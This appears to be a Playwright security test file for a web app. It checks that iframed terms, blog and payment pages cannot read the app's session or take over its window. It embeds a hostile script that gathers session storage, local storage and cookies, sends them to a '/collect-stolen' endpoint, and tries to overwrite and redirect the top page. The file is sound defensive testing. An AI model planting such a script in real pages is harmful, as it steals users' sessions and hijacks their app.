import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { Page } from 'playwright-core';

import { DemoMembers, leavePage, setUpShellSpecs, startOnTabs } from './support/app';
import { frameTakingTaps, openPage, saveScreenshot } from './support/browser';
import { openRoute } from './support/destinations';
import { startOnOrders, startPayment } from './support/orders';

const browser = setUpShellSpecs();
const tokenKey = 'user_token_hk';

/**
 * A page of the service's site gone bad: its script reaches for the session, the app's
 * window and its document, and reports what it got to an address of its own.
 */
const hostileScript = `<h1>Nothing to see</h1>
<script>
var found = [];
function grab(name, reach) {
  try { found.push(name + '=' + String(reach())); } catch (error) { found.push(name + ':blocked'); }
}
grab('own', function () { return JSON.stringify(sessionStorage) + JSON.stringify(localStorage); });
grab('parent', function () { return JSON.stringify(window.parent.sessionStorage); });
grab('top', function () { return window.top.document.title; });
grab('cookie', function () { return document.cookie; });
grab('origin', function () { return self.origin; });
function report() {
  fetch('/collect-stolen?' + encodeURIComponent(found.join('|'))).catch(function () {});
}
report();
found = [];
grab('write', function () { window.top.document.body.innerHTML = 'taken over'; return 'done'; });
try { window.top.location.href = 'about:blank#taken'; } catch (error) { found.push('navigate:blocked'); }
setTimeout(report, 200);
</script>`;

/** Serves `hostileScript` in place of the pages whose address matches `pattern`. */
async function plantScript(page: Page, pattern: RegExp): Promise<() => string[]> {
  const reports: string[] = [];
  await page.route(pattern, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: hostileScript }),
  );
  await page.route(/\/collect-stolen\?/, (route) => {
    reports.push(decodeURIComponent(new URL(route.request().url()).search.slice(1)));
    return route.fulfill({ status: 204 });
  });
  return () => reports;
}

/** The browser's own reports of the tries it refused. */
function notRefusal(error: string): boolean {
  return !/lacks the 'allow-same-origin' flag|Unsafe attempt to initiate navigation|Navigation to external protocol blocked by sandbox/.test(
    error,
  );
}

/**
 * The planted script ran, in an origin that is not the app's, and took nothing from the app.
 * A page of the service's site gets an origin of its own (with no storage at all); a payment
 * page keeps its site's origin, which the app does not share (whether that site's own storage
 * may be read in a frame is the browser's choice).
 */
async function expectUntouched(
  page: Page,
  reports: () => string[],
  pageOrigin: 'own' | 'site' = 'own',
): Promise<void> {
  const deadline = Date.now() + 10_000;
  while (reports().length < 2 && Date.now() < deadline) await page.waitForTimeout(100);
  assert.ok(reports().length >= 1, 'the planted script ran and reported');
  const token = await page.evaluate((key) => window.sessionStorage.getItem(key), tokenKey);
  assert.ok(token !== null && token.length > 0);
  const [reads, writes] = reports();
  assert.ok(!reads.includes(token), 'the session token left the app');
  const appOrigin = await page.evaluate(() => window.location.origin);
  const origin = /(?:^|\|)origin=([^|]*)/.exec(reads)?.[1];
  if (pageOrigin === 'own') {
    assert.equal(origin, 'null', reads);
    assert.ok(reads.includes('own:blocked'), `own: ${reads}`);
  } else {
    assert.ok(origin !== undefined && /^http:\/\//.test(origin), reads);
    assert.notEqual(origin, appOrigin);
  }
  for (const reach of ['parent', 'top']) {
    assert.ok(reads.includes(`${reach}:blocked`), `${reach}: ${reads}`);
  }
  assert.equal(reports().length, 2, 'the script was still in its frame after its tries');
  assert.ok(writes.includes('write:blocked'), writes);
  assert.ok(!page.url().includes('#taken'));
  assert.notEqual(await page.evaluate(() => document.body.textContent), 'taken over');
  await page.getByTestId('tab_navigation_bar').waitFor({ state: 'attached' });
}

test('a script in the terms page cannot read the session or touch the app', async () => {
  const { page, errors } = await openPage(browser());
  const reports = await plantScript(page, /\/terms\/$/);
  await startOnTabs(page, { member: DemoMembers.onboarded });
  await openRoute(page, '/terms');
  await page.getByTestId('terms_page_web_view').locator('iframe').waitFor();
  await expectUntouched(page, reports);
  await saveScreenshot(page, 'hostile_terms_page');
  assert.deepEqual(errors.filter(notRefusal), []);
});

test('a script in a blog page opened from a service page cannot read the session or touch the app', async () => {
  const { page, errors } = await openPage(browser());
  const reports = await plantScript(page, /\/blog\/[^/]+\/$/);
  await startOnTabs(page, { member: DemoMembers.onboarded });
  await openRoute(page, '/terms');
  const terms = page.getByTestId('terms_page_web_view').locator('iframe').contentFrame();
  await terms.getByText('Read our guide on the blog').click();
  await page.getByTestId('embed_webview_page').waitFor();
  await expectUntouched(page, reports);
  assert.deepEqual(errors.filter(notRefusal), []);
});

test("a page that loads a link of the app's own scheme in its frame leaves the app answering presses", async () => {
  const { page, errors } = await openPage(browser());
  // The browser would ask the system for an app of that scheme, in a prompt that takes every
  // press of the tab (and is never answered in a headless browser).
  await page.route(/\/terms\/$/, (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html',
      body: '<h1>Terms</h1><a href="corvanta://orders/payment?succeed=yes">Back to the app</a>',
    }),
  );
  await startOnTabs(page, { member: DemoMembers.onboarded });
  await openRoute(page, '/terms');
  const terms = page.getByTestId('terms_page_web_view').locator('iframe').contentFrame();
  await terms.getByText('Back to the app').click();
  await page.waitForTimeout(500);
  await leavePage(page);
  await page.getByTestId('terms_page_web_view').waitFor({ state: 'detached', timeout: 5000 });
  assert.deepEqual(errors.filter(notRefusal), []);
});

for (const [kind, pattern, view] of [
  ['the web payment page', /\/payment\/web\/[^/]+\/$/, 'payment_web_view'],
  ['the card stand-in page', /\/payment\/card\/[^/]+\/$/, 'card_page_web_view'],
] as const) {
  test(`a script in ${kind} keeps its site's origin but cannot read the session or touch the app`, async () => {
    const { page, errors } = await openPage(browser());
    const reports = await plantScript(page, pattern);
    await startOnOrders(page);
    await startPayment(page, kind.includes('card') ? 'card' : 'web');
    await page.getByTestId(view).locator('iframe').waitFor();
    await expectUntouched(page, reports, 'site');
    // The payment still waits for its return, in its sheet.
    await page.getByTestId(`${view}_sheet`).waitFor();
    await saveScreenshot(page, `hostile_${view}`);
    assert.deepEqual(errors.filter(notRefusal), []);
  });
}

test("a page of the app's own address reached from a payment page keeps no origin there", async () => {
  const { page, errors } = await openPage(browser());
  const reports = await plantScript(page, /\/terms\/$/);
  await startOnOrders(page);
  await startPayment(page, 'web');
  const frame = await frameTakingTaps(page, 'payment_web_view');
  const terms = frame.getByRole('link', { name: 'Terms' });
  assert.equal(
    new URL((await terms.getAttribute('href')) ?? '').origin,
    new URL(page.url()).origin,
  );
  await terms.click();
  await expectUntouched(page, reports);
  assert.deepEqual(errors.filter(notRefusal), []);
});
